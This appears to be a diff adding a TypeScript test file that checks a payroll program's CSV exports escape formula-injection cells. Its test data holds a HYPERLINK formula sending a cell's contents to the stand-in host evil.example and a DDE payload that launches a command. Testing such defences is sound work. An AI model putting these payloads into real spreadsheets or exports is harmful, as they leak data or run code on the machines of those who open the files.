@@ -1,0 +1,172 @@
+import { describe, expect, it } from "vitest";
+import { buildEmployeesCSV, buildEmployeesExportCSV, importEmployeesCSV } from "../employees/csv.logic";
+import { buildMonthTemplateCSV, importMonthCSV } from "../payroll/monthvars.logic";
+import { buildAuditCSV } from "./audit.logic";
+import { csvCellText, csvLiteral, formulaSafe, readCsvFile, writeCsv } from "./csv.logic";
+import type { Employee, OtSettings } from "./types";
+
+const ATTACK = '=HYPERLINK("http://evil.example/?d="&C2,"Open")';
+// The same without double quotes, for round trips through the importers' quote rule.
+const DDE = "=cmd|' /C calc'!A0";
+
+describe("formula-safe text cells", () => {
+  it.each<[string, string]>([
+    [ATTACK, `'${ATTACK}`],
+    ["=1+1", "'=1+1"],
+    ["+251911000000", "'+251911000000"],
+    ["-500.5", "'-500.5"],
+    ["@SUM(A1)", "'@SUM(A1)"],
+    ["\t=cmd", "'\t=cmd"],
+    ["\r=cmd", "'\r=cmd"],
+    // An apostrophe already in front of a formula character gets one more, so reading it back keeps it.
+    ["'=x", "''=x"],
+    ["''-1", "'''-1"],
+    // Everything else is left as it is.
+    ["Abebe Kebede", "Abebe Kebede"],
+    ["'quoted'", "'quoted'"],
+    ["a=b", "a=b"],
+    [" =x", " =x"],
+    ["500", "500"],
+    ["", ""],
+  ])("%j is written %j and read back unchanged", (text, written) => {
+    expect(formulaSafe(text)).toBe(written);
+    expect(csvCellText(written)).toBe(text);
+  });
+
+  it.each<[string, string]>([
+    ["'abc", "'abc"],
+    ["'", "'"],
+    ["'500", "'500"],
+    ["x'=y", "x'=y"],
+  ])("a read cell %j that the writer did not protect stays %j", (cell, text) => {
+    expect(csvCellText(cell)).toBe(text);
+  });
+});
+
+describe("writeCsv", () => {
+  const rows = [
+    [csvLiteral("name"), csvLiteral("net")],
+    ["=cmd", csvLiteral("-500.5")],
+    ['Abebe "Abe", K', csvLiteral("1234")],
+    [null, csvLiteral("0")],
+  ];
+
+  it.each<[string, Parameters<typeof writeCsv>[1], string]>([
+    [
+      "text quoted, numbers plain",
+      { quoteText: true, quoteLiterals: false, finalNewline: true },
+      `name,net\n"'=cmd",-500.5\n"Abebe ""Abe"", K",1234\n"",0\n`,
+    ],
+    [
+      "every cell quoted",
+      { quoteText: true, quoteLiterals: true, finalNewline: false },
+      `"name","net"\n"'=cmd","-500.5"\n"Abebe ""Abe"", K","1234"\n"","0"`,
+    ],
+    [
+      "nothing quoted",
+      { quoteText: false, quoteLiterals: false, finalNewline: true },
+      `name,net\n'=cmd,-500.5\nAbebe "Abe", K,1234\n,0\n`,
+    ],
+  ])("%s: literals are never changed, text is made formula-safe", (_what, rules, expected) => {
+    expect(writeCsv(rows, rules)).toBe(expected);
+  });
+
+  it("reads its own file back to the same texts", () => {
+    const texts = [DDE, "-12", "+x", "@y", "'=z", "plain, with comma"];
+    const file = writeCsv([texts], { quoteText: true, quoteLiterals: false, finalNewline: false });
+    expect(readCsvFile(file)).toEqual([texts]);
+  });
+});
+
+describe("the program's files carry no live formula", () => {
+  const emps: Employee[] = [
+    {
+      id: "E1",
+      code: "=1+2",
+      name: DDE,
+      position: "+Clerk",
+      dept: "@Ops",
+      basic: -500.5,
+      allowance: 0,
+      nontaxAllowance: 0,
+      bank: "-CBE",
+      tin: "0011223344",
+      pensionId: "",
+      hireDate: "2024-01-15",
+      active: true,
+    },
+  ];
+
+  it.each([
+    ["employees.csv", buildEmployeesCSV],
+    ["employees_export.csv", buildEmployeesExportCSV],
+  ])("%s: text cells protected, the negative amount unchanged, and an import gives the same texts", (_f, build) => {
+    const text = build(emps);
+    const cells = readCsvRowsRaw(text)[1];
+    for (const i of [0, 1, 2, 3, 7]) expect(cells[i].startsWith("'")).toBe(true);
+    expect(cells[4]).toBe("-500.5");
+    const r = importEmployeesCSV(emps, text, 0);
+    if (!r.ok) throw new Error(r.message);
+    expect(r.updated).toBe(1);
+    expect(r.emps[0]).toMatchObject({
+      code: "=1+2",
+      name: DDE,
+      position: "+Clerk",
+      dept: "@Ops",
+      bank: "-CBE",
+      basic: -500.5,
+    });
+  });
+
+  it("the month template: code and name protected, numbers unchanged, the import finds the employee", () => {
+    const ot: OtSettings = { stdDays: 26, hrsDay: 8, day: 1.5, night: 1.75, rest: 2, holiday: 2.5 };
+    const rows = {
+      E1: {
+        daysWorked: 20,
+        otDay: 0,
+        otNight: 0,
+        otRest: 0,
+        otHoliday: 0,
+        commission: -5,
+        otherDeduction: 0,
+        customAllow: {},
+        customDed: {},
+      },
+    };
+    const text = buildMonthTemplateCSV(emps, rows, [], [], ot);
+    expect(text.split("\n")[1]).toBe(`"'=1+2","'${DDE}",20,0,0,0,0,-5,0`);
+    const r = importMonthCSV(text, undefined, emps, [], [], ot);
+    expect(r.ok && r.count).toBe(1);
+    expect(r.ok && r.rows.E1.commission).toBe(-5);
+  });
+
+  it("the audit trail file", () => {
+    const text = buildAuditCSV([{ at: "2026-01-01T00:00:00.000Z", action: "-Delete", detail: ATTACK }]);
+    expect(text.split("\n")[1]).toBe(`"2026-01-01T00:00:00.000Z","'-Delete","'${ATTACK.replace(/"/g, '""')}"`);
+  });
+});
+
+/** Cells as they stand in the file, apostrophes included. */
+function readCsvRowsRaw(text: string): string[][] {
+  return text
+    .split("\n")
+    .filter((l) => l !== "")
+    .map((l) => {
+      const cells: string[] = [];
+      let cell = "";
+      let quoted = false;
+      for (let i = 0; i < l.length; i++) {
+        const ch = l[i];
+        if (ch === '"' && quoted && l[i + 1] === '"') {
+          cell += '"';
+          i++;
+        } else if (ch === '"') quoted = !quoted;
+        else if (ch === "," && !quoted) {
+          cells.push(cell);
+          cell = "";
+        } else cell += ch;
+      }
+      cells.push(cell);
+      return cells;
+    });
+}
